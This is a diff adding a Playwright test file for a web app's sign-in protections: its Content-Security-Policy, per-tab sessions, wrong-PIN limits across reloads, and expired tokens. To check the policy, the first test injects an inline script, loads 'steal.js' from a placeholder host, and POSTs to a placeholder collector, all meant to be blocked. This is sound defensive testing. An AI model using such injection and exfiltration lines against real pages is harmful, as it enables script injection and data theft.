@@ -1,0 +1,150 @@
+/**
+ * What the web build keeps safe, in the browser against the sandbox:
+ *
+ * - the page carries a Content-Security-Policy that blocks script and
+ *   connections from elsewhere (every other spec runs under it too: the
+ *   fixtures fail a test whose page breaks it);
+ * - the signed-in member lives in the tab's session storage: another tab, or a
+ *   new browser session, signs in again;
+ * - the count of wrong PINs survives reloads;
+ * - a token that the back end no longer takes ends the session: the login
+ *   screen says so.
+ *
+ * Preconditions: a fresh member of each test's own (POST /sandbox/members).
+ */
+import type { Page } from '@playwright/test';
+
+import { expect, test } from './support/fixtures';
+import { expireSignIn, freshMember, sandboxUrl } from './support/sandbox';
+import {
+  dashboard,
+  enterPin,
+  openLogin,
+  pinLock,
+  shown,
+  SignInText,
+  signInAs,
+} from './support/signIn';
+
+const SESSION_ENDED = 'Your session has ended. Please sign in again.';
+
+/** Four-digit PINs the app accepts, none equal to `pin`. */
+function wrongPins(pin: string): string[] {
+  return ['3571', '4682', '5793', '6814'].filter((candidate) => candidate !== pin);
+}
+
+function loginScreen(page: Page) {
+  return shown(page.getByText(SignInText.tagline));
+}
+
+test('the page carries a Content-Security-Policy that blocks script and connections from elsewhere', async ({
+  page,
+}, testInfo) => {
+  testInfo.annotations.push({
+    type: 'csp-probe',
+    description: 'this test breaks the policy on purpose',
+  });
+  await openLogin(page);
+  const policy = await page
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  const sandbox = new URL(sandboxUrl()).origin;
+  expect(policy).toContain("default-src 'self'");
+  expect(policy).toMatch(/script-src 'self'( 'unsafe-eval')?;/);
+  expect(policy).toContain(`connect-src 'self' ${sandbox};`);
+  expect(policy).toContain(`img-src 'self' data: blob: ${sandbox} https://tile.openstreetmap.org;`);
+
+  const outcome = await page.evaluate(async () => {
+    const blocked: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) => blocked.push(e.effectiveDirective));
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__injected = true;';
+    document.body.append(inline);
+    const foreign = document.createElement('script');
+    foreign.src = 'https://scripts.example/steal.js';
+    document.body.append(foreign);
+    const sent = await fetch('https://collector.example/', { method: 'POST', body: 'x' }).then(
+      () => 'sent',
+      () => 'refused',
+    );
+    await new Promise((resolve) => setTimeout(resolve, 200));
+    return {
+      injected: (window as { __injected?: boolean }).__injected === true,
+      sent,
+      blocked,
+    };
+  });
+  expect(outcome.injected).toBe(false);
+  expect(outcome.sent).toBe('refused');
+  expect(outcome.blocked).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
+});
+
+test('the signed-in member belongs to its tab: another tab signs in anew, a reload keeps the lock', async ({
+  page,
+  context,
+}) => {
+  test.setTimeout(120_000);
+  const member = await freshMember();
+  await signInAs(page, member);
+
+  const other = await context.newPage();
+  await other.goto('/');
+  await expect(loginScreen(other)).toBeVisible({ timeout: 25_000 });
+  await expect(pinLock(other)).toHaveCount(0);
+  await other.close();
+
+  await page.reload();
+  await enterPin(page, member.pin);
+  await expect(dashboard(page)).toBeVisible({ timeout: 15_000 });
+});
+
+test('wrong PINs count across reloads: two, a reload, one more leads to login, and the lock stays spent after another reload', async ({
+  page,
+  secrets,
+}) => {
+  test.setTimeout(120_000);
+  const member = await freshMember();
+  secrets.add(member.pin, "the fresh member's PIN");
+  const [first, second, third] = wrongPins(member.pin) as [string, string, string];
+  await signInAs(page, member);
+
+  /** A wrong PIN, judged: the lock writes the try down first, then clears the dots. */
+  const wrong = async (pin: string) => {
+    await enterPin(page, pin);
+    await expect(pinLock(page).getByTestId('pin-dot-filled')).toHaveCount(0);
+  };
+  await page.reload();
+  await wrong(first);
+  await wrong(second);
+  await page.reload();
+  await enterPin(page, third);
+  await expect(loginScreen(page)).toBeVisible({ timeout: 15_000 });
+  await expect(pinLock(page)).toHaveCount(0);
+
+  // A reload gives no fresh tries: straight to login, even with the right PIN at hand.
+  await page.reload();
+  await expect(loginScreen(page)).toBeVisible({ timeout: 25_000 });
+  await expect(pinLock(page)).toHaveCount(0);
+});
+
+test('a token the back end no longer takes: the PIN leads to the login screen, which says the session ended', async ({
+  page,
+}) => {
+  test.setTimeout(120_000);
+  const member = await freshMember();
+  await signInAs(page, member);
+  await expireSignIn(member.email);
+
+  await page.reload();
+  await enterPin(page, member.pin);
+  await expect(shown(page.getByText(SESSION_ENDED, { exact: true }))).toBeVisible({
+    timeout: 15_000,
+  });
+  await expect(loginScreen(page)).toBeVisible();
+  await expect(shown(page.getByRole('button', { name: 'Retry', exact: true }))).toHaveCount(0);
+  await expect(dashboard(page)).toHaveCount(0);
+
+  // As after "Log Out": the member is still stored, so the lock comes back after a reload.
+  await page.reload();
+  await expect(pinLock(page)).toBeVisible({ timeout: 25_000 });
+});
